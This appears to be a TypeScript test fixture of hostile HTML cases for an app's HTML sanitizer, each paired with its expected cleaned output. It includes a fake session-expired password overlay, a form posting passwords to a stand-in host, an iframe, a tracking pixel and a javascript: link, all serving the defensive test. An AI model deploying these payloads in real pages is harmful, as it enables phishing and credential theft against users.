// HTML a peer or the server could send to restyle the app, draw a prompt over it, send the agent's input
// elsewhere or load something from another host; each with what may remain of it wherever the app
// draws HTML. `app` is the app's origin, `asset` the origin of the shared pictures.

export type HostileCase = [name: string, html: string, drawn: string]

export function hostileHtml(app: string, asset: string): HostileCase[] {
  const emoji = `<img class="emoji" src="${asset}/emoji/64X64/1.png">`
  const outside = (href: string, text: string) =>
    `<a href="${href}" target="_blank" rel="noopener noreferrer">${text}</a>`
  return [
    ['a style element', '<p>好</p><style>body{display:none}</style>', '<p>好</p>'],
    [
      'a style attribute with a fixed position',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>',
      '<div>盖住</div>',
    ],
    [
      'a fixed box with a password field',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">' +
        '<p>会话已过期，请重新输入密码</p><input type="password" name="password" autofocus></div>',
      '<div><p>会话已过期，请重新输入密码</p></div>',
    ],
    [
      'a form posting to another host',
      '<form action="https://evil.example/collect" method="post"><input name="password" type="password">' +
        '<button type="submit">确定</button></form>好',
      '好',
    ],
    ['a choice and a text box', '<select><option>一</option></select><textarea>二</textarea>好', '好'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>好', '好'],
    ['a picture from another host', '<img src="https://evil.example/pixel.png">好', '好'],
    [
      'an emoji picture of the asset origin, named as its text form',
      `笑${emoji}`,
      `笑<img class="emoji" src="${asset}/emoji/64X64/1.png" alt="[瘪嘴]">`,
    ],
    [
      "classes of the app's own styles",
      '<div class="lmo-page-body msg-text-MantleLayer">好</div>',
      '<div>好</div>',
    ],
    [
      'a same-origin link without a target',
      `<a href="${app}/#/pages/login/login">登录</a>`,
      outside(`${app}/#/pages/login/login`, '登录'),
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">点</a>', '<a>点</a>'],
    ['a relative link', '<a href="/#/pages/login/login">登录</a>', '<a>登录</a>'],
    [
      'an absolute https link',
      '<a href="https://www.lumaro.example/faq" target="_self">常见问题</a>',
      outside('https://www.lumaro.example/faq', '常见问题'),
    ],
  ]
}
